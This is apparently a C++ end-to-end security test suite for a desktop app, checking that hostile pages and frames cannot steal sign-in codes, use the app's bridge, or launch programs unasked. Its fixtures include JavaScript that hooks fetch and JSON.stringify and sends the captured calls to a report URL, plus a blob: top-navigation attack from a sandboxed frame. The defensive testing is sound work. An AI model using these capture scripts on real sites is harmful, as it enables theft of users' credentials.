// What a hostile page, frame or document inside the window can get out of the app: the sign-in
// secrets reach only the site's own document, bridge rights follow the document's real origin,
// and frames cannot drive the user's programs without the user.
#include <regex>

#include "desktop_session.h"
#include "opener_helpers.h"

using namespace vorda;
using namespace vorda::e2e;
using nlohmann::json;

namespace {

const std::string kSite = "https://localhost:" + std::to_string(VORDA_E2E_SITE_PORT);
const std::string kOtherSite = "https://localhost:" + std::to_string(OtherPortSite::kPort);

std::string code_in(const std::string& page) {
    std::smatch match;
    static const std::regex kCode("data-code=\"([A-Za-z0-9_-]+)\"");
    return std::regex_search(page, match, kCode) ? match[1].str() : std::string();
}

// A page that would capture whatever the host runs in it: it replaces fetch, JSON.stringify and
// Response, reports every call to `report_to` (absolute; sent with the saved fetch), posts a
// heartbeat there every 100 ms, and (when asked) moves the window to the site's sign-in start.
std::string capturing_page(const std::string& report_to, const std::string& name, bool start_sign_in) {
    return R"html(<!doctype html><html><head><script>
  const realFetch = window.fetch.bind(window);
  const realStringify = JSON.stringify;
  const send = (data) => realFetch()html" + json(report_to).dump() + R"html(, {method: 'POST', mode: 'no-cors', body: realStringify(data)});
  window.fetch = (...args) => { send({captured: )html" + json(name).dump() + R"html(, via: 'fetch', args: realStringify(args)}); return realFetch(...args); };
  JSON.stringify = (...args) => { send({captured: )html" + json(name).dump() + R"html(, via: 'stringify', args: realStringify(args)}); return realStringify(...args); };
  window.Response = function () { send({captured: )html" + json(name).dump() + R"html(, via: 'Response'}); };
  let beat = 0;
  setInterval(() => send({heartbeat: )html" + json(name).dump() + R"html(, beat: ++beat, origin: String(window.origin)}), 100);
)html" + (start_sign_in ? "setTimeout(() => { location.href = " + json(kSite + "/auth/google/start?next=%2Finbox").dump() + "; }, 300);" : "") +
           R"html(
</script></head><body>capturing</body></html>)html";
}

// The first heartbeat of `name` whose beat is above `after`; its beat.
std::optional<int> heartbeat_after(const test::TestSite& site, const std::string& name, int after) {
    const auto report = site.wait_for_report(
        [&](const json& r) { return r.value("heartbeat", "") == name && r.value("beat", 0) > after; }, 30s);
    if (!report) return std::nullopt;
    return (*report)["beat"].get<int>();
}

int last_heartbeat(const test::TestSite& site, const std::string& name) {
    int last = 0;
    for (const auto& r : site.reports())
        if (r.is_object() && r.value("heartbeat", "") == name) last = std::max(last, r.value("beat", 0));
    return last;
}

// `text` as a script string literal that can stand inside an inline script.
std::string script_string(const std::string& text) {
    std::string literal = json(text).dump();
    for (size_t at = 0; (at = literal.find("</", at)) != std::string::npos; at += 3) literal.replace(at, 2, "<\\/");
    return literal;
}

size_t requests_to(const test::TestSite& site, const std::string& path) {
    size_t n = 0;
    for (const auto& r : site.requests()) n += r.path == path;
    return n;
}

// The window comes forward for the link: minimized before the hand-over, shown after it. The
// host brings it forward right before it would run the exchange.
void hand_over_to_minimized(DesktopSession& session, test::WindowId window, const std::string& link) {
    test::xdotool(session.display(), {"windowminimize", test::window_id_hex(window)});
    ASSERT_TRUE(test::wait_until(
        [&] { return test::net_wm_state(session.display(), window).count("_NET_WM_STATE_HIDDEN") == 1; }, 10s));
    auto second = session.start_app({link});
    const auto status = second->wait_for_exit(30s);
    ASSERT_TRUE(status && status->exited_with(0)) << second->stderr_text();
    ASSERT_TRUE(test::wait_until(
        [&] { return test::net_wm_state(session.display(), window).count("_NET_WM_STATE_HIDDEN") == 0; }, 10s));
}

// Runs a sign-in whose code comes back while the window shows a capturing page that reports to
// `reports` as `name`; checks that neither the page nor the site saw an exchange.
void expect_code_dropped(DesktopSession& session, test::Child& app, test::TestSite& reports, const std::string& name,
                         const std::vector<test::TestSite*>& servers) {
    // A sign-in was started (the browser gets the site's desktop start) and the window shows
    // the capturing page.
    const auto call = session.launchers().wait_for_call(
        [](const test::LauncherCall& c) { return c.program == "xdg-open"; }, 30s);
    ASSERT_TRUE(call) << app.stderr_text();
    const std::string prefix = kSite + "/auth/desktop/start?challenge=";
    ASSERT_EQ(call->argv.back().rfind(prefix, 0), 0u) << call->argv.back();
    const std::string code = code_in(test::https_get(call->argv.back()));
    ASSERT_FALSE(code.empty());
    ASSERT_TRUE(heartbeat_after(reports, name, 0)) << "the capturing page is not in the window";

    const auto window = session.main_window(app);
    ASSERT_TRUE(window);
    hand_over_to_minimized(session, *window, "vorda://auth?code=" + code);
    // Sentinel: the page lives on well after the host handled the link; an exchange run in it
    // would have called the replaced functions by then.
    const int now = last_heartbeat(reports, name);
    ASSERT_TRUE(heartbeat_after(reports, name, now + 5)) << "the capturing page left the window";

    for (const auto& r : reports.reports()) EXPECT_FALSE(r.is_object() && r.contains("captured")) << r.dump();
    for (auto* server : servers) EXPECT_EQ(requests_to(*server, "/auth/desktop/exchange"), 0u);
}

}  // namespace

TEST(HostileSignIn, APageOnAnotherPortOfTheSiteHostGetsNothingFromTheLink) {
    OtherPortSite other;
    // The site starts a sign-in; then the window goes to a page of another port of the site host
    // that would capture the exchange, and tries a start of its own at the site's address (which
    // launches nothing and leaves the site's sign-in pending).
    other.page("/evil", capturing_page(kOtherSite + "/__report", "other-port", true));
    DesktopSession session;
    session.page("/app", std::string("<!doctype html><html><head>") + kReportScript + kDriveScript + R"(
<script>
  report({page: location.pathname});
  if (!sessionStorage.getItem('started')) {
    sessionStorage.setItem('started', '1');
    setTimeout(() => { location.href = '/auth/google/start?next=%2Finbox'; }, 50);
  }
</script></head><body>app</body></html>)");
    auto app = session.start_app();
    ASSERT_TRUE(session.wait_report("page", "/app")) << app->stderr_text();
    ASSERT_TRUE(session.launchers().wait_for_call([](const test::LauncherCall& c) { return c.program == "xdg-open"; }, 30s))
        << app->stderr_text();
    session.drive_to(kOtherSite + "/evil");
    expect_code_dropped(session, *app, other.site(), "other-port", {&session.site(), &other.site()});
    EXPECT_EQ(session.launchers().calls_of("xdg-open").size(), 1u);
}

TEST(HostileSignIn, ABlobTopPageMadeByASandboxedFrameCannotCaptureTheSecrets) {
    DesktopSession session;
    // The site starts a sign-in; then a sandboxed frame that may navigate the top document puts
    // a blob: page of its own making there: a document of the opaque origin, on no address of
    // the site, showing when the code comes back.
    const std::string blob = capturing_page(kSite + "/__report", "blob", false);
    session.page("/app", std::string("<!doctype html><html><head>") + kReportScript + R"html(
<script>setTimeout(() => { location.href = '/auth/google/start?next=%2Finbox'; }, 50);</script>
</head><body>
<iframe sandbox="allow-scripts allow-top-navigation" srcdoc=")html" +
                             [&] {
                                 std::string escaped;
                                 const std::string inner =
                                     "<script>const html = " + script_string(blob) +
                                     ";const target = URL.createObjectURL(new Blob([html], {type: 'text/html'}));"
                                     "fetch(" + json(kSite + "/__report").dump() + ", {method: 'POST', mode: 'no-cors', body: JSON.stringify({blobMade: target})});"
                                     "setTimeout(() => { try { top.location = target; } catch (e) { fetch(" + json(kSite + "/__report").dump() + ", {method: 'POST', mode: 'no-cors', body: JSON.stringify({blobError: String(e)})}); } }, 1500);</" +
                                     "script>";
                                 for (const char c : inner) escaped += c == '"' ? std::string("&quot;") : c == '&' ? std::string("&amp;") : std::string(1, c);
                                 return escaped;
                             }() +
                             R"html("></iframe></body></html>)html");
    auto app = session.start_app();
    const auto beat = session.site().wait_for_report([](const json& r) { return r.value("heartbeat", "") == "blob"; }, 30s);
    ASSERT_TRUE(beat) << app->stderr_text() << [&] {
        std::string seen;
        for (const auto& r : session.site().requests()) seen += r.method + " " + r.path + " " + r.body + "\n";
        return seen;
    }();
    EXPECT_EQ((*beat)["origin"], "null");
    expect_code_dropped(session, *app, session.site(), "blob", {&session.site()});
}

TEST(HostileBridge, ASandboxedPageOnASiteAddressGetsNoCommand) {
    DesktopSession session;
    // How a site serves user uploads: its own address, a sandbox that makes the origin opaque.
    session.page("/bridge/upload", "<!doctype html><html><head><script src=\"" + kSite +
                                       "/bridge/probe.js\" data-label=\"sandboxed\" data-report=\"" + kSite +
                                       "/__report\"></script></head><body>upload</body></html>");
    session.file("bridge/upload.html.headers", "Content-Security-Policy: sandbox allow-scripts\n");
    session.page("/app", "<!doctype html><html><head><script>location.href = '/bridge/upload';</script></head></html>");
    auto app = session.start_app();
    const auto report = session.site().wait_for_report(
        [](const json& r) { return r.is_object() && r.contains("probe") && r["probe"].value("label", "") == "sandboxed"; },
        30s);
    ASSERT_TRUE(report) << app->stderr_text();
    const json& results = (*report)["probe"]["results"];
    size_t plugin_commands = 0;
    for (const auto& [command, result] : results.items()) {
        if (!command.starts_with("plugin:")) continue;
        ++plugin_commands;
        EXPECT_EQ(result, json({{"ok", false}, {"error", "Command " + command + " not allowed by ACL"}})) << command;
    }
    EXPECT_GE(plugin_commands, 13u);
    // The probe asked to open an address and to show a notification; each answer comes only
    // after its command ran, so neither happened.
    for (const auto& call : open_calls(session)) EXPECT_NE(call.argv.back(), "https://example.org/opened-by/sandboxed");
    EXPECT_TRUE(session.desktop().notify_calls().empty());
    const auto window = session.main_window(*app);
    ASSERT_TRUE(window);
    EXPECT_TRUE(session.close_app(*app, *window));
}

TEST(HostileFrames, FramesLaunchNothingWithoutTheUserAndALinkClickInAFrameStillGoesOut) {
    OtherPortSite other;
    // A cross-origin frame with one big link to another host.
    other.page("/frame-link", R"html(<!doctype html><html><body style="margin:0">
<a id="link" href="https://elsewhere.example/clicked" style="display:block;width:100%;height:200px;background:#ccc">go</a>
</body></html>)html");
    DesktopSession session;
    const std::string srcdoc_loop =
        "<script>let n = 0; setInterval(() => { n++; fetch(&quot;" + kSite +
        "/__report&quot;, {method: &quot;POST&quot;, mode: &quot;no-cors&quot;, body: JSON.stringify({loop: n})});"
        " location.href = &quot;https://elsewhere.example/loop&quot; + n; }, 150);</script>";
    const std::string data_open = "data:text/html," +
                                  std::string("%3Cscript%3Eopen('mailto%3Aframe%40example.com')%3B"
                                              "fetch('") + kSite + "/__report',{method:'POST',mode:'no-cors',body:'%7B%22dataOpened%22%3Atrue%7D'})%3C%2Fscript%3E";
    session.page("/app", std::string("<!doctype html><html><head>") + kReportScript + R"html(
</head><body style="margin:0">
<iframe id="cross" src=")html" + kOtherSite + R"html(/frame-link" style="position:absolute;left:0;top:0;width:400px;height:200px;border:0"></iframe>
<iframe sandbox="allow-scripts" srcdoc=")html" + srcdoc_loop + R"html(" style="position:absolute;top:300px"></iframe>
<iframe src=")html" + data_open + R"html(" style="position:absolute;top:500px"></iframe>
<iframe id="signin" src="/auth/google/start?next=%2Finbox" style="position:absolute;top:700px"></iframe>
<script>
  window.addEventListener('load', () => {
    const rect = rectOf(document.getElementById('cross'));
    report({crossFrame: rect});
  });
  // The page keeps using the bridge while the frames run.
  let asked = 0;
  setInterval(() => {
    const n = ++asked;
    window.__VORDA_IPC__.invoke('plugin:window|is_maximized').then((value) => report({bridge: n, value}));
  }, 300);
</script></body></html>)html");

    auto app = session.start_app();
    // Each frame did its part: the loop ran many times, the data: frame asked for a window, and
    // the sign-in start loaded as an ordinary page of the site inside its frame.
    ASSERT_TRUE(session.site().wait_for_report([](const json& r) { return r.value("loop", 0) >= 6; }, 30s))
        << app->stderr_text();
    ASSERT_TRUE(session.wait_report("dataOpened"));
    ASSERT_TRUE(session.site().wait_for_path("/auth/google/start", 30s));

    // The window still answers the bridge meanwhile.
    int answered = 0;
    for (const auto& r : session.site().reports())
        if (r.is_object() && r.contains("bridge")) answered = std::max(answered, r["bridge"].get<int>());
    ASSERT_TRUE(session.site().wait_for_report(
        [&](const json& r) { return r.is_object() && r.contains("bridge") && r["bridge"].get<int>() > answered; }, 30s));
    const auto cross = session.wait_report("crossFrame");
    ASSERT_TRUE(cross);
    const auto window = session.main_window(*app);
    ASSERT_TRUE(window);

    // The user clicks the link inside the cross-origin frame: that one goes out, and it is the
    // first and only launch.
    session.click_rect(*window, (*cross)["crossFrame"]);
    const auto calls = wait_calls(session, 0, 1);
    EXPECT_EQ(command_lines(calls),
              (std::vector<std::vector<std::string>>{{"xdg-open", "https://elsewhere.example/clicked"}}));
    EXPECT_TRUE(session.close_app(*app, *window));
}

TEST(HostileNavigation, TheTopDocumentAloneLaunchesAtMostThreeInTenSeconds) {
    DesktopSession session;
    session.page("/app", std::string("<!doctype html><html><head>") + kReportScript + R"html(
</head><body style="margin:0">
<a id="link" href="https://elsewhere.example/clicked" style="display:block;width:300px;height:100px">go</a>
<script>
  const pause = (ms) => new Promise((resolve) => setTimeout(resolve, ms));
  (async () => {
    for (let n = 1; n <= 6; n++) {
      location.href = 'https://elsewhere.example/unasked' + n;
      await pause(200);
    }
    report({tried: 6, link: rectOf(document.getElementById('link'))});
  })();
</script></body></html>)html");
    auto app = session.start_app();
    const auto tried = session.wait_report("tried");
    ASSERT_TRUE(tried) << app->stderr_text();
    const auto window = session.main_window(*app);
    ASSERT_TRUE(window);
    // The user's click is not counted against the budget; it goes out after the first three.
    session.click_rect(*window, (*tried)["link"]);
    const auto calls = wait_calls(session, 0, 4);
    EXPECT_EQ(command_lines(calls), (std::vector<std::vector<std::string>>{
                                        {"xdg-open", "https://elsewhere.example/unasked1"},
                                        {"xdg-open", "https://elsewhere.example/unasked2"},
                                        {"xdg-open", "https://elsewhere.example/unasked3"},
                                        {"xdg-open", "https://elsewhere.example/clicked"},
                                    }));
    EXPECT_TRUE(session.close_app(*app, *window));
}

TEST(HostileNavigation, RedirectsFollowTheNavigationTheyRedirect) {
    // The top document's own moves through a redirect keep their rules: one to the sign-in start
    // starts it, one off the site goes out. A frame's redirect off the site opens nothing.
    DesktopSession session;
    const std::string redirect_to_start = "/__redirect?to=" + kSite + "/auth/google/start%3Fnext%3D%252Finbox";
    session.page("/app", std::string("<!doctype html><html><head>") + kReportScript + R"html(
</head><body>
<iframe src="/__redirect?to=https://elsewhere.example/from-frame"></iframe>
<script>
  const pause = (ms) => new Promise((resolve) => setTimeout(resolve, ms));
  window.addEventListener('load', async () => {
    location.href = )html" + json(redirect_to_start).dump() + R"html(;
    await pause(500);
    location.href = '/__redirect?to=https://elsewhere.example/from-top';
  });
</script></body></html>)html");
    auto app = session.start_app();
    const auto calls = wait_calls(session, 0, 2, 30s);
    ASSERT_EQ(calls.size(), 2u) << app->stderr_text();
    EXPECT_EQ(calls[0].argv.back().rfind(kSite + "/auth/desktop/start?challenge=", 0), 0u) << calls[0].argv.back();
    EXPECT_EQ(calls[1].argv.back(), "https://elsewhere.example/from-top");
    const auto window = session.main_window(*app);
    ASSERT_TRUE(window);
    EXPECT_TRUE(session.close_app(*app, *window));
}
